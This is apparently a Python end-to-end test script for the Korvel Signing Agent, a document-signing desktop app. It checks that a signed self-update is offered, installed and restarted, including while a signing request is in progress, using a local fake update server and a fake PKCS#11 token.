def case_update_restart(c, opts):
    """The release road: this build's self-update package, signed and described by
    scripts/build-update.sh, is installed as the older version (KORVEL_TEST_RUNNING_VERSION makes
    the first process take itself for a pre-release of this version). The agent finds the
    manifest, verifies and installs the package, and restarts as the version it holds: the new
    process asks the update server as that version."""
    if not opts.build_dir:
        raise AssertionError("this case packages the build: give --build-dir")
    updates = serve_updates(c)
    prefix = os.path.join(c.work, "korvel-signing-agent")
    release = os.path.join(c.work, "release")
    script = os.path.join(os.path.dirname(__file__), "..", "..", "..", "scripts", "build-update.sh")
    made = subprocess.run(
        ["bash", script, "--key", updates.secret_key, "--url-base", updates.release_url,
         "--pubkey", os.path.join(updates.dir, "minisign.pub"),
         "--build-dir", opts.build_dir, "--prefix", prefix, "--out", release,
         "--notes", UPDATE_NOTES, "--pub-date", "2030-01-01T00:00:00Z"],
        env=dict(os.environ, CMAKE=opts.cmake), capture_output=True, text=True, timeout=120)
    check(made.returncode == 0, f"build-update.sh made the release:\n{made.stdout}{made.stderr}")
    package, _, manifest = made.stdout.split()
    updates.publish_release(release)
    with tarfile.open(package) as tar:
        tar.extractall(prefix)  # installed from the package, as a user would
        members = {m.name[2:]: m for m in tar.getmembers() if m.name not in (".", "./")}
    check(".korvel-self-update" in members and "bin/korvel-signing-agent" in members,
          f"the package holds the marker and the launcher: {sorted(members)}")
    previous = f"{RUNNING_VERSION}-anterior"
    c.binary = os.path.join(prefix, "bin", "korvel-signing-agent")
    c.env["KORVEL_TEST_RUNNING_VERSION"] = previous
    before = os.stat(prefix).st_ino
    s = c.open()
    lines = s.wait_until("the update card", lambda: card_lines(s, IDLE_CARD), 20)
    check(lines == [f"Nova versão disponível: {RUNNING_VERSION} (instalada: {previous})",
                    UPDATE_NOTES, "Atualizar agora"], f"the release is offered: {lines}")
    s.click_button("Atualizar agora")
    # The process becomes the installed launcher (same process), which starts the new version;
    # its page checks again, as the version it is.
    requests = updates.wait_for(updates.manifest_requests, 2, timeout=60)
    check([p.rsplit("?instalada=", 1)[1] for p, _ in requests] == [previous, RUNNING_VERSION],
          f"the first check as the older version, the next as the new one: {requests}")
    check(len(updates.downloads()) == 1, "the package was downloaded once")
    log = c.log_text()
    check("atualização instalada; reiniciando" in log and log.count(
        "Korvel Signing Agent iniciado") == 2, "installed, restarted, started again")
    check(os.stat(prefix).st_ino != before, "the installation folder was replaced")
    installed = {os.path.relpath(os.path.join(root, n), prefix)
                 for root, dirs, files in os.walk(prefix) for n in dirs + files}
    check(installed == set(members), f"the installation is the package's content: {installed}")
    with open(manifest, encoding="utf-8") as f:
        platforms = json.load(f)["platforms"]
    check(list(platforms) == [f"linux-{os.uname().machine}-tarball"],
          f"the manifest's platform key, with the bundle type: {list(platforms)}")



def case_update_during_operation(c, opts):
    """"Atualizar agora" on the idle screen, and a link arrives while "Baixando…" is shown: its
    request is shown and stays when the installation ends, the top bar says that the restart
    waits for the operation, and the agent restarts only once the signature is delivered (into
    the installed package, whose program here only ends)."""
    prefix, service, updates = installed_with_updates(c, opts)
    package = agent_package("9.9.9")
    updates.publish(UPDATE_VERSION, None, package, updates.sign(package))
    s = c.open()
    s.wait_until("the update card", lambda: card_lines(s, IDLE_CARD), 20)
    updates.hold_downloads()
    s.click_button("Atualizar agora")
    updates.wait_for(updates.downloads, 1)
    link = service.add("during-1", request_info("contrato.pdf"))
    c.hand_over(link)
    s.wait_heading(REQUEST, 30)
    wait_certificates(s)
    updates.release_download()
    notice = ("Atualização instalada: o Agent será reiniciado quando a operação em andamento "
              "terminar.")
    s.wait_until("the notice in the top bar",
                 lambda: notice in (text_of(s, "//div[@id='agent-version']") or ""), 20)
    check(s.heading() == REQUEST, "the request screen stays")
    check("atualização instalada; reiniciando" not in c.log_text(), "no restart yet")
    c.screenshot("update-waits")
    sign_with(s, PIN)
    s.wait_until("the restart", lambda: "atualização instalada; reiniciando" in c.log_text(), 30)
    outcome = service.outcome("during-1")
    check(outcome["signature_valid"] is True and outcome["cancel_reasons"] == [],
          f"the signature was delivered and nothing else was said: {outcome}")


CASES = {name[len("case_"):]: fn for name, fn in globals().items() if name.startswith("case_")}


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--agent", required=True)
    parser.add_argument("--service", required=True, help="the fake-signing-service executable")
    parser.add_argument("--fake-module", required=True, help="the fake PKCS#11 module")
    parser.add_argument("--make-token", required=True, help="tools/token-fixture/make-token.sh")
    parser.add_argument("--build-dir", help="the build folder, for the cases that install it")
    parser.add_argument("--cmake", default="cmake")
    parser.add_argument("--case", required=True, choices=sorted(CASES))
    parser.add_argument("--screenshot-dir")
    opts = parser.parse_args()
    for tool in ("softhsm2-util", "pkcs11-tool", "openssl"):
        if not shutil.which(tool):
            skip(f"{tool} is not installed")
    if not os.path.exists("/usr/lib/softhsm/libsofthsm2.so"):
        skip("SoftHSM2 is not installed where the agent looks for it")
    for var in ("KORVEL_AGENT_DEV", "KORVEL_DEV_REQUEST", "KORVEL_PKCS11_MODULE",
                "KORVEL_FAKE_PKCS11_CONFIG", "SOFTHSM2_CONF", "SSL_CERT_FILE", "SSL_CERT_DIR",
                "KORVEL_TEST_UPDATER_ENDPOINT", "KORVEL_TEST_UPDATER_PUBKEY"):
        os.environ.pop(var, None)
    work = tempfile.mkdtemp(prefix=f"korvel-flow-{opts.case}-")
    c = Case(opts, work)
    started = time.monotonic()
    try:
        CASES[opts.case](c, opts)
    except Exception as e:  # an assertion, or a WebDriver or service failure
        if isinstance(e, AssertionError):
            print(f"FAILED: {e}")
        else:
            traceback.print_exc()
            print("FAILED")
        print("agent.log:\n" + c.log_text())
        return 1
    finally:
        c.close()
        if os.environ.get("KORVEL_E2E_KEEP"):
            print("kept:", work)
        else:
            shutil.rmtree(work, ignore_errors=True)
    print(f"passed in {time.monotonic() - started:.1f} s")
    return 0


if __name__ == "__main__":
    sys.exit(main())
